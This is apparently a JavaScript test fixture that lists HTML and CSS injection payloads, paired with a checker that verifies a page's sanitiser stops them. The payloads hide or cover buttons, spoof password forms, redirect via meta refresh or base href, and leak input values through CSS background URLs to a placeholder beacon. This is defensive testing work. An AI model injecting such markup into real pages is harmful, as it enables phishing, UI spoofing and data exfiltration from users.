// Markup that content may carry to restyle the page, pose as its controls or
// leak what it shows, shared by the page tests and the application tests.
// Each names the beacon (a counting server on loopback) as BEACON; every
// trace it leaves in the page is marked "kv-payload", so the checks can tell
// the page's own elements from anything content brought.

export const PAYLOADS = {
  'style element hiding the buttons': '<style>button { display: none !important } body { background: url(BEACON/style-element) }</style>',
  'style element leaking a value by selector':
    '<style>input[value] { background-image: url(BEACON/selector-input) } [data-field] ~ * { background-image: url(BEACON/selector-field) }</style>',
  'style element importing a sheet': '<style>@import url(BEACON/style-import.css); /* kv-payload */</style>',
  'style attribute overlay':
    '<div style="--kv-payload: 1; position: fixed; inset: 0; z-index: 2147483647; background: red url(BEACON/style-attribute)">kv-payload overlay</div>',
  'password form':
    '<form action="BEACON/form"><input type="password" placeholder="kv-payload password"><button>kv-payload sign in</button></form>',
  'lone button': '<button type="button">kv-payload button</button>',
  'select and text area': '<select><option>kv-payload option</option></select><textarea>kv-payload textarea</textarea>',
  'meta refresh': '<meta http-equiv="refresh" content="0; url=BEACON/meta-refresh">',
  'link stylesheet': '<link rel="stylesheet" href="BEACON/link.css">',
  'base href': '<base href="BEACON/base/"><img alt="kv-payload base" src="based.png">',
  'svg style': '<svg><style>button { visibility: hidden } body { background: url(BEACON/svg-style) }</style></svg>',
  'svg overlay without style':
    '<svg width="10" height="10" overflow="visible"><rect x="-5000" y="-5000" width="20000" height="20000" fill="red"></rect></svg>',
  'math style': '<math><mi><style>body { background: url(BEACON/math-style) }</style></mi></math>',
  "the page's own overlay class": '<div class="dialog-overlay kv-payload">kv-payload class</div>',
  'open dialog': '<dialog open>kv-payload dialog</dialog>',
  'a role and an id of the page': '<span role="button" aria-label="kv-payload role" id="item-title">kv-payload role</span>',
};

/** Every payload, with the beacon's address. */
export function payloadHtml(beacon, separator = '\n') {
  return Object.values(PAYLOADS)
    .map((html) => html.replaceAll('BEACON', beacon))
    .join(separator);
}

/**
 * Run in the page (as a function's text): what content brought into it. Each
 * entry lists what was found; all empty means nothing got through. `buttons`
 * are the accessible names of the page's own buttons that must still show
 * and take a click at their centre.
 */
export function inspectPage(buttons) {
  const CONTENT = '.prose, .rich-text-view, .rich-text-input, .cm-content';
  const describe = (el) => `${el.tagName.toLowerCase()}${el.className && typeof el.className === 'string' ? '.' + el.className : ''}`;
  const inContent = (el) => el.parentElement?.closest(CONTENT) != null;
  const nameOf = (el) => (el.getAttribute('aria-label') ?? el.textContent ?? '').trim();
  // Text is harmless (titles hold payloads as text); attributes are what content brought.
  const marked = (el) =>
    [el.getAttribute('placeholder'), el.getAttribute('aria-label'), el.getAttribute('class'), el.getAttribute('style')]
      .join(' ')
      .includes('kv-payload');
  const found = {
    // Style, link, meta and base elements outside the head: only markup puts them there.
    strayElements: [...document.querySelectorAll('style, link, meta, base')].filter((el) => !document.head.contains(el)).map(describe),
    styleAttributes: [...document.querySelectorAll('[style*="kv-payload"]')].map(describe),
    controls: [...document.querySelectorAll('form, input, button, select, option, textarea, label, dialog')]
      .filter((el) => inContent(el) || marked(el))
      .map(describe),
    vectorGraphics: [...document.querySelectorAll('svg, math')].filter(inContent).map(describe),
    borrowed: [...document.querySelectorAll('[class], [id], [role], [aria-label]')]
      .filter((el) => inContent(el) && !el.matches('.rich-text-input, .cm-content') && el.closest('.rich-text-input, .cm-content') === null)
      .map(describe)
      .concat([...document.querySelectorAll('.kv-payload, [aria-label*="kv-payload"]')].map(describe)),
    pageStyle: getComputedStyle(document.body).backgroundImage === 'none' ? [] : [getComputedStyle(document.body).backgroundImage],
    hiddenButtons: [],
    coveredButtons: [],
  };
  for (const name of buttons) {
    const button = [...document.querySelectorAll('button')].find((b) => !inContent(b) && nameOf(b) === name);
    const style = button && getComputedStyle(button);
    button?.scrollIntoView({ block: 'center', inline: 'center' });
    const rect = button?.getBoundingClientRect();
    if (!button || style.display === 'none' || style.visibility !== 'visible' || rect.width === 0) {
      found.hiddenButtons.push(name);
      continue;
    }
    const hit = document.elementFromPoint(rect.left + rect.width / 2, rect.top + rect.height / 2);
    if (!hit || !button.contains(hit)) found.coveredButtons.push(`${name} under ${hit ? describe(hit) : 'nothing'}`);
  }
  return found;
}

/** The beacon's requests that content made: all but the control image. */
/** What a view holds when content brought nothing into it, and nothing reached the beacon. */
export const CLEAN = {
  strayElements: [],
  styleAttributes: [],
  controls: [],
  vectorGraphics: [],
  borrowed: [],
  pageStyle: [],
  hiddenButtons: [],
  coveredButtons: [],
  beacon: [],
};

export const leaks = (seen) => seen.filter((r) => !r.includes('/control'));
